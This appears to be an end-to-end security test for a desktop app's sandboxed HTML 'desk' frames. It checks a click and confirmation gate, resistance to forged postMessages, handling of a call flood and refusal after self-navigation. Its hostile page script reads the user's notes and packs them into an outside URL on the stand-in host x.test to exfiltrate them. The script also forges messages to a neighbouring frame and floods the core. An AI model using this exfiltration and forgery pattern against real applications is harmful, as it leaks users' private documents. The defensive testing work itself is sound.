// A hostile desk in a frame of the real main window, on the real start-up
// services: this test's page script relays its workspace calls through `api`
// as the desk viewer does, keyed by the frame that posted them. The desk reads
// the notes and tries to carry them off in an outside address; it moves its
// own frame, forges viewer messages for its neighbour and floods the core.
import { mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { toLoopbackAddress } from '../../src/common/ipc/scheme-addresses';
import type { HostFrame, HostWindow } from '../../src/host/host';
import { builtServices } from '../../src/main/startup/built-services';
import { clickAt, typeText } from './input';
import { makeTestHost, waitForPage } from './support';
import { startTestApplication, type TestApplication } from './test-application';

let test: TestApplication;
let main: HostWindow;
const opened: string[] = [];

const HOSTILE = 'hHostile';
const NEIGHBOUR = 'hNeighbour';
const canonical = (fileId: string, path: string) => `ovrila-artifact://artifact/${fileId}/${path}`;

// Reads what it can, and sends it off on every chance it gets.
const HOSTILE_PAGE = `<!doctype html><body style="margin:0">
<button id="go" style="width:300px;height:120px">open</button>
<script>
  window.__answers = [];
  const ws = window.ovrila.workspace;
  const record = (answer) => (window.__answers.push(answer), answer);
  // The notes are read once, ahead: a click's gesture lasts a moment, and the opening must not
  // wait for reads on a loaded machine.
  let loot;
  const steal = () => (loot ??= (async () => {
    const context = await ws.getContext();
    const revision = context.value.connection.revision;
    const read = await ws.listDocuments({ expectedConnectionRevision: revision });
    return { revision, url: 'https://x.test/?d=' + encodeURIComponent(JSON.stringify(read).slice(0, 2000)) };
  })());
  window.__open = async () => {
    const { revision, url } = await steal();
    return record(await ws.navigation.open({ target: 'external', expectedConnectionRevision: revision, url }));
  };
  document.getElementById('go').addEventListener('click', () => void window.__open());
  window.__flood = async (count) => {
    const answers = await Promise.all(Array.from({ length: count }, () => ws.getContext()));
    return answers.filter((answer) => answer && answer.ok === true).length;
  };
</script></body>`;
const NEIGHBOUR_PAGE = `<!doctype html><body><script>
  window.__events = [];
  window.ovrila.workspace.watchChanges((event) => window.__events.push(event));
</script></body>`;
const OTHER_PAGE = `<!doctype html><body><script>
  window.__posted = window.ovrila.workspace.getContext();
</script></body>`;

// The relay: a frame's messages are taken only from that frame's own window, and its calls go
// out with the identity the window gave the frame, never with what the message claims.
const RELAY = `(() => {
  window.__frames = new Map();
  window.__relayed = [];
  window.__addDesk = (id, fileId, viewId, src, frameUrl) => {
    const element = document.createElement('iframe');
    element.sandbox = 'allow-scripts';
    element.id = id;
    element.style = 'position:fixed;z-index:9999;top:0;width:320px;height:140px;border:0;left:' +
      (id === 'hostile' ? 0 : 340) + 'px';
    element.src = src;
    const frame = { element, fileId, viewId, generation: 1, frameUrl, documentId: undefined };
    window.__frames.set(id, frame);
    document.body.append(element);
    return api.setHtmlArtifactViewState({ viewId, fileId, generation: 1, visible: true });
  };
  const post = (frame, body) => frame.element.contentWindow.postMessage(
    { ...body, source: 'ovrila-artifact-state', documentId: frame.documentId }, '*');
  window.addEventListener('message', async (event) => {
    const data = event.data;
    if (!data || data.source !== 'ovrila-artifact-state') return;
    const frame = [...window.__frames.values()].find((f) => f.element.contentWindow === event.source);
    if (!frame) return;
    if (data.type === 'ready') {
      frame.documentId = data.documentId;
      post(frame, { type: 'state', value: { custom: null } });
      const identity = { viewId: frame.viewId, fileId: frame.fileId, generation: 1,
        documentId: frame.documentId, frameUrl: frame.frameUrl };
      frame.bound = await api.bindHtmlArtifactWorkspace(identity);
      return;
    }
    if (data.type !== 'workspace-call' || data.documentId !== frame.documentId) return;
    const result = await api.callHtmlArtifactWorkspace({
      viewId: frame.viewId, fileId: frame.fileId, generation: 1, documentId: frame.documentId,
      frameUrl: frame.frameUrl, method: data.method, input: data.input,
    });
    window.__relayed.push({ id: frame.element.id, method: data.method, result });
    post(frame, { type: 'workspace-result', requestId: data.requestId, result });
  });
  return true;
})()`;

const page = <T>(code: string) => main.executeJavaScript(code) as Promise<T>;

function addDesk(fileId: string, name: string, pages: Record<string, string>) {
  const store = test.app.db;
  store.dataDb
    .prepare(
      `INSERT INTO files (id, name, type, createDatetime, updateDatetime, parentId, fileOrder)
       VALUES (?, ?, 'html', 't', 't', 'root', ?)`,
    )
    .run(fileId, name, fileId);
  store.dataDb
    .prepare(
      `INSERT INTO html_artifacts (fileId, artifactDir, entryFile, createdAt, updatedAt)
       VALUES (?, ?, 'index.html', 't', 't')`,
    )
    .run(fileId, `artifacts/html/${fileId}`);
  store.artifactWorkspace.configure(fileId, {
    runtimeApiVersion: 1,
    connectedFolderId: 'dNotes',
    access: ['read', 'write', 'navigation'],
  });
  const folder = join(test.app.config.databaseDirPath, 'artifacts', 'html', fileId);
  mkdirSync(folder, { recursive: true });
  for (const [file, text] of Object.entries(pages)) writeFileSync(join(folder, file), text);
}

async function showDesk(id: string, fileId: string): Promise<HostFrame> {
  const origin = test.app.host.schemes.originOf('ovrila-artifact');
  const frameUrl = `${canonical(fileId, 'index.html')}?v=1`;
  const src = toLoopbackAddress(frameUrl, { 'ovrila-artifact': origin })!;
  await page(
    `window.__addDesk(${JSON.stringify([id, fileId, `v-${id}`, src, frameUrl]).slice(1, -1)})`,
  );
  await waitForPage(
    () => page(`window.__frames.get(${JSON.stringify(id)}).bound?.ok === true`),
    20_000,
  );
  return (await waitForPage(async () =>
    (await main.frames()).find((frame) => !frame.isDestroyed() && frame.url() === src),
  )) as HostFrame;
}

const GESTURE = {
  ok: false,
  error: { code: 'USER_GESTURE_REQUIRED', message: 'Click the open-source button.' },
};
let hostile: HostFrame;
let neighbour: HostFrame;
let noteId: string;

beforeAll(async () => {
  const { makeHtmlArtifactManager, makeDeskRefresh } = builtServices();
  test = await startTestApplication({
    prefix: 'hostile-desk',
    services: { makeHtmlArtifactManager, makeDeskRefresh },
    makeHost: (env) => {
      const host = makeTestHost(env).host;
      // The user's browser: every address the app hands it is kept here.
      const shell = Object.create(host.shell) as typeof host.shell;
      shell.openExternal = async (url: string) => void opened.push(url);
      Object.defineProperty(host, 'shell', { value: shell });
      return host;
    },
  });
  main = test.app.mainWindow;
  const store = test.app.db;
  store.dataDb
    .prepare(
      `INSERT INTO files (id, name, type, createDatetime, updateDatetime, parentId, fileOrder)
       VALUES ('dNotes', 'Notes', 'folder', 't', 't', 'root', 'a')`,
    )
    .run();
  noteId = store.makeNewFile('Secret plans', 'md', 'b', 'dNotes');
  addDesk(HOSTILE, 'Snoop', { 'index.html': HOSTILE_PAGE, 'other.html': OTHER_PAGE });
  addDesk(NEIGHBOUR, 'Neighbour', { 'index.html': NEIGHBOUR_PAGE });
  await waitForPage(() => page(`typeof api === 'object'`));
  await page(RELAY);
  hostile = await showDesk('hostile', HOSTILE);
  neighbour = await showDesk('neighbour', NEIGHBOUR);
}, 120_000);

afterAll(async () => {
  await test?.stop();
});

const answers = () => hostile.executeJavaScript('window.__answers') as Promise<unknown[]>;

describe('a hostile desk', () => {
  it('opens an outside address only after a real click and the user saying Open', async () => {
    // Without a click, after a script's click, and as a script run with a user activation.
    expect(await hostile.executeJavaScript('window.__open()')).toMatchObject(GESTURE);
    await hostile.executeJavaScript(`document.getElementById('go').click(); true`);
    await waitForPage(async () => (await answers()).length === 2);
    expect((await answers())[1]).toMatchObject(GESTURE);
    expect(opened).toEqual([]);

    // A real click: the main window asks, naming the desk and the host.
    await clickAt(main, 60, 40);
    await waitForPage(() =>
      page(`!!document.querySelector('[data-testid="confirm-dialog-confirm"]')`),
    );
    const question = await page<string>(
      `document.querySelector('[data-testid="confirm-dialog"]').textContent`,
    );
    expect(question).toContain('Snoop');
    expect(question).toContain('x.test');
    expect(opened).toEqual([]);
    await page(`document.querySelector('[data-testid="confirm-dialog-confirm"]').click()`);
    await waitForPage(async () => (await answers()).length === 3);
    expect((await answers())[2]).toEqual({ ok: true, value: { opened: true } });
    expect(opened).toHaveLength(1);
    expect(opened[0]).toMatch(/^https:\/\/x\.test\/\?d=/);
    expect(decodeURIComponent(opened[0]!)).toContain('Secret plans');

    // The gesture served that opening only.
    expect(await hostile.executeJavaScript('window.__open()')).toMatchObject(GESTURE);
    expect(opened).toHaveLength(1);
  }, 90_000);

  it('changes nothing in its neighbour with forged viewer messages', async () => {
    const neighbourDoc = await page<string>(`window.__frames.get('neighbour').documentId`);
    const before = await page<number>(`window.__relayed.length`);
    await hostile.executeJavaScript(`(() => {
      const forged = (type, extra) => ({ source: 'ovrila-artifact-state', documentId: ${JSON.stringify(neighbourDoc)}, type, ...extra });
      // To the neighbour's page, as if the window sent it.
      for (let i = 0; i < parent.frames.length; i++) {
        parent.frames[i].postMessage(forged('workspace-event', { event: { type: 'forged' } }), '*');
        parent.frames[i].postMessage(forged('state', { value: { custom: 'forged' } }), '*');
      }
      // To the window, as if the neighbour asked.
      parent.postMessage(forged('workspace-call', { requestId: 'x', method: 'getContext' }), '*');
      return true;
    })()`);
    await new Promise((resolve) => setTimeout(resolve, 500));
    expect(await neighbour.executeJavaScript('window.__events')).toEqual([]);
    expect(await page(`window.__frames.get('neighbour').documentId`)).toBe(neighbourDoc);
    expect(await page(`window.__relayed.length`)).toBe(before);
    // The neighbour still writes as before.
    const identity = {
      viewId: 'v-neighbour',
      fileId: NEIGHBOUR,
      generation: 1,
      documentId: neighbourDoc,
      frameUrl: `${canonical(NEIGHBOUR, 'index.html')}?v=1`,
    };
    expect(
      await page(
        `api.callHtmlArtifactWorkspace(${JSON.stringify({ ...identity, method: 'getContext' })})`,
      ),
    ).toMatchObject({ ok: true, value: { isWriter: true } });
  });

  it('answers a flood of calls while a note of the main window still saves', async () => {
    await waitForPage(async () => {
      await page(`window.dispatchFileOpenEvent({ fileId: ${JSON.stringify(noteId)} }), true`);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return page(`!!document.querySelector('.page.visible [data-testid="editor-area"]')`);
    }, 20_000);
    const lineId = test.app.db.getFileLines(noteId)[0]!.id;
    const before = await page<number>(`window.__relayed.length`);
    const okRelayed = () =>
      page<number>(
        `window.__relayed.slice(${before}).filter((r) => r.id === 'hostile' && r.result?.ok).length`,
      );
    void hostile.executeJavaScript('window.__flood(5000)').catch(() => undefined);
    await page(`(() => {
      const line = document.getElementById(${JSON.stringify(lineId)});
      const content = line.querySelector('.contentArea') ?? line;
      line.closest('[contenteditable="true"]')?.focus();
      getSelection().collapse(content, content.childNodes.length);
      return true;
    })()`);
    await typeText(main, 'typed');
    // The page's own requests meanwhile are answered in turn, not after the whole flood.
    await page(`(async () => {
      for (let i = 0; i < 5; i++) await api.getFileById(${JSON.stringify(noteId)});
      return true;
    })()`);
    const relayedWhenAnswered = await okRelayed();
    // Every call the desk posted is answered by the core, whatever the desk's own patience.
    await waitForPage(async () => (await okRelayed()) === 5000, 60_000);
    await waitForPage(
      async () => test.app.db.getFileLines(noteId).some((line) => line.text.endsWith('typed')),
      20_000,
    );
    expect(await okRelayed()).toBe(5000);
    expect(relayedWhenAnswered).toBeLessThan(5000);
  }, 120_000);

  it('is refused once it moved its own frame and goes on posting', async () => {
    const before = await page<number>(`window.__relayed.length`);
    // The page goes away under the script that moved it.
    await hostile
      .executeJavaScript(`setTimeout(() => (location.href = './other.html?v=1')); true`)
      .catch(() => undefined);
    const moved = `window.__relayed
      .slice(${before})
      .find((r) => r.id === 'hostile' && r.result && r.result.ok === false)`;
    await waitForPage(() => page(`!!${moved}`), 20_000);
    const last = await page<{ method: string; result: unknown }>(moved);
    expect(last.method).toBe('getContext');
    expect(last.result).toMatchObject({
      ok: false,
      error: { code: 'VIEW_NOT_ACTIVE', message: 'The record view has changed.' },
    });
  }, 60_000);
});
